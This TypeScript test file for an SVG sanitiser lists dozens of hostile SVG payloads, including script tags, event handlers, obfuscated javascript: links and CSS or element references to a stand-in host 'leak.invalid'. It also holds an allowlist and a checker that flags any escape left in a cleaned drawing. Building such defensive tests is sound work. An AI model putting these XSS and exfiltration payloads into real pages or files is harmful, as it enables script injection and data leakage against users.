/**
 * SVG texts a model could send to run script or fetch something: the cleaning must leave none of
 * them able to. The address is never reachable; a test only watches for requests to it.
 */
const LEAK = 'https://leak.invalid/x';
const open =
  '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="100" height="100">';

export const HOSTILE_SVGS: readonly Readonly<{ name: string; svg: string }>[] = [
  { name: 'script element', svg: `${open}<script>alert(1)</script><rect width="9" height="9"/></svg>` },
  { name: 'script in CDATA', svg: `${open}<script><![CDATA[alert(1)]]></script></svg>` },
  { name: 'script with a source', svg: `${open}<script href="${LEAK}.js"/></svg>` },
  {
    name: 'mixed-case SCRIPT in the XHTML namespace',
    svg: `${open}<SCRIPT xmlns="http://www.w3.org/1999/xhtml">alert(1)</SCRIPT></svg>`,
  },
  {
    name: 'onload on the root',
    svg: `<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><rect width="9" height="9"/></svg>`,
  },
  { name: 'event attribute after a slash', svg: `${open}<rect/onclick="alert(1)" width="9" height="9"/></svg>` },
  { name: 'event attribute after a new line', svg: `${open}<circle r="4"\nonmouseover="alert(1)"/></svg>` },
  { name: 'event attribute in upper case', svg: `${open}<g ONLOAD="alert(1)"><circle r="4"/></g></svg>` },
  {
    name: 'event attribute with a namespace',
    svg: `<svg xmlns="http://www.w3.org/2000/svg" xmlns:x="urn:x" x:onload="alert(1)"/>`,
  },
  {
    name: 'link to a javascript address',
    svg: `${open}<a href="javascript:alert(1)"><rect width="9" height="9"/></a></svg>`,
  },
  {
    name: 'xlink:href to a javascript address',
    svg: `${open}<a xlink:href="javascript:alert(1)"><text>x</text></a></svg>`,
  },
  { name: 'entities inside the scheme', svg: `${open}<a href="jav&#x61;script&#58;alert(1)"><text>x</text></a></svg>` },
  { name: 'blanks before the scheme', svg: `${open}<a href=" &#x09;javascript:alert(1)"><text>x</text></a></svg>` },
  {
    name: 'animate changes href',
    svg: `${open}<a href="#ok"><animate attributeName="href" to="javascript:alert(1)" begin="0s"/><text>x</text></a></svg>`,
  },
  {
    name: 'set changes xlink:href',
    svg: `${open}<a><set attributeName="xlink:href" to="javascript:alert(1)"/><text>x</text></a></svg>`,
  },
  { name: 'animate with an event', svg: `${open}<animate onbegin="alert(1)" attributeName="x" dur="1s"/></svg>` },
  { name: 'style element with @import', svg: `${open}<style>@import url(${LEAK}.css);</style></svg>` },
  {
    name: 'style element with a background',
    svg: `${open}<style>rect{fill:url(${LEAK}#p)}</style><rect width="9" height="9"/></svg>`,
  },
  {
    name: 'style attribute loading an image',
    svg: `${open}<rect width="9" height="9" style="fill:url(${LEAK}#g);stroke:red"/></svg>`,
  },
  {
    name: 'style attribute with a CSS escape',
    svg: `${open}<rect width="9" height="9" style="fill:u\\72l(${LEAK}#g)"/></svg>`,
  },
  {
    name: 'style attribute with a comment inside url',
    svg: `${open}<rect width="9" height="9" style="fill:ur/**/l(${LEAK})"/></svg>`,
  },
  { name: 'fill with an outside url', svg: `${open}<rect width="9" height="9" fill="url(${LEAK}#g)"/></svg>` },
  { name: 'fill with an unclosed url', svg: `${open}<rect width="9" height="9" fill="url('${LEAK}"/></svg>` },
  { name: 'filter with an outside url', svg: `${open}<rect width="9" height="9" filter="url(${LEAK}#f)"/></svg>` },
  { name: 'image from outside', svg: `${open}<image href="${LEAK}.png" width="9" height="9"/></svg>` },
  { name: 'use of an outside document', svg: `${open}<use href="${LEAK}.svg#a"/></svg>` },
  { name: 'use of a data address', svg: `${open}<use href="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=#a"/></svg>` },
  {
    name: 'feImage from outside',
    svg: `${open}<filter id="f"><feImage href="${LEAK}.png"/></filter><rect filter="url(#f)" width="9" height="9"/></svg>`,
  },
  {
    name: 'second svg inside foreignObject, mixed case and comments',
    svg: `${open}<foreignObject width="9" height="9"><!-- x --><SvG xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><!-- --><script>alert(1)</script></SvG></foreignObject></svg>`,
  },
  {
    name: 'XHTML inside foreignObject',
    svg: `${open}<foreignObject width="9" height="9"><body xmlns="http://www.w3.org/1999/xhtml"><img src="${LEAK}.png" onerror="alert(1)"/><iframe src="${LEAK}"/></body></foreignObject></svg>`,
  },
  {
    name: 'iframe in the XHTML namespace',
    svg: `${open}<iframe xmlns="http://www.w3.org/1999/xhtml" src="${LEAK}"/></svg>`,
  },
  {
    name: 'xml:base changing the links',
    svg: `<svg xmlns="http://www.w3.org/2000/svg" xml:base="${LEAK}/"><use href="#a"/></svg>`,
  },
  {
    name: 'handler element of XML Events',
    svg: `${open}<handler xmlns="http://www.w3.org/2001/xml-events" event="load">alert(1)</handler></svg>`,
  },
  { name: 'a mask from outside', svg: `${open}<rect width="9" height="9" mask="url(&quot;${LEAK}#m&quot;)"/></svg>` },
  {
    name: 'font-face from outside in a style',
    svg: `${open}<style>@font-face{font-family:x;src:url(${LEAK}.woff)}</style><text font-family="x">a</text></svg>`,
  },
  { name: 'text holding markup', svg: `${open}<text>&lt;script&gt;alert(1)&lt;/script&gt;</text></svg>` },
  { name: 'cursor from outside', svg: `${open}<rect width="9" height="9" cursor="url(${LEAK}.cur),auto"/></svg>` },
  {
    name: 'processing instruction for a style sheet',
    svg: `${open}<?xml-stylesheet href="${LEAK}.css"?><rect width="9" height="9"/></svg>`,
  },
];

const SVG_NS = 'http://www.w3.org/2000/svg';

// What may come out, listed here again so that widening the cleaning's list fails this test.
const DRAWING_ELEMENTS = new Set(
  (
    'svg g defs symbol use title desc path rect circle ellipse line polyline polygon text tspan textPath ' +
    'linearGradient radialGradient stop pattern clipPath mask marker filter feGaussianBlur feOffset feBlend ' +
    'feColorMatrix feMerge feMergeNode feFlood feComposite feDropShadow feTurbulence feDisplacementMap feMorphology'
  ).split(' '),
);

const DRAWING_ATTRIBUTES = new Set(
  (
    'xmlns id class style href viewBox preserveAspectRatio width height x y x1 y1 x2 y2 cx cy r rx ry fx fy fr d ' +
    'points pathLength dx dy rotate textLength lengthAdjust startOffset method spacing side offset gradientUnits ' +
    'gradientTransform spreadMethod patternUnits patternContentUnits patternTransform clipPathUnits maskUnits ' +
    'maskContentUnits markerWidth markerHeight markerUnits refX refY orient filterUnits primitiveUnits in in2 ' +
    'result stdDeviation mode type values operator k1 k2 k3 k4 baseFrequency numOctaves seed stitchTiles scale ' +
    'xChannelSelector yChannelSelector radius edgeMode fill fill-opacity fill-rule stroke stroke-width ' +
    'stroke-linecap stroke-linejoin stroke-dasharray stroke-dashoffset stroke-miterlimit stroke-opacity opacity ' +
    'color clip-path clip-rule mask filter marker-start marker-mid marker-end visibility display font-family ' +
    'font-size font-weight font-style font-variant text-anchor dominant-baseline alignment-baseline baseline-shift ' +
    'letter-spacing word-spacing text-decoration stop-color stop-opacity flood-color flood-opacity lighting-color ' +
    'paint-order vector-effect shape-rendering text-rendering color-interpolation-filters mix-blend-mode ' +
    'transform transform-origin'
  ).split(' '),
);

/**
 * Every way a cleaned drawing could still reach outside itself, as readable findings; the parser
 * is the one of the place it runs (jsdom in unit tests, Chromium in the browser test).
 */
export function escapesOf(cleaned: string, parser: DOMParser): string[] {
  const document = parser.parseFromString(cleaned, 'image/svg+xml');
  const found: string[] = [];
  if (document.getElementsByTagName('parsererror').length > 0) found.push('not well-formed');
  for (const element of Array.from(document.getElementsByTagName('*'))) {
    if (element.namespaceURI !== SVG_NS || !DRAWING_ELEMENTS.has(element.localName)) found.push(`<${element.tagName}>`);
    for (const { name, value, namespaceURI } of Array.from(element.attributes)) {
      if (namespaceURI !== null && name !== 'xmlns') found.push(`${name} in a namespace`);
      if (!DRAWING_ATTRIBUTES.has(name)) found.push(`attribute ${name}`);
      if (/^on/i.test(name)) found.push(name);
      if (name === 'href' && !/^#[\w.:-]+$/.test(value)) found.push(`href="${value}"`);
      for (const [, target = ''] of value.matchAll(/url\(\s*['"]?([^)'"]*)/gi)) {
        if (!target.startsWith('#')) found.push(`url(${target})`);
      }
      if (/[\\@]|\/\*|javascript:|image\(|src\(/i.test(value)) found.push(`${name}="${value}"`);
    }
  }
  for (const node of Array.from(document.childNodes)) if (node.nodeType !== 1) found.push(`node ${node.nodeName}`);
  return found;
}
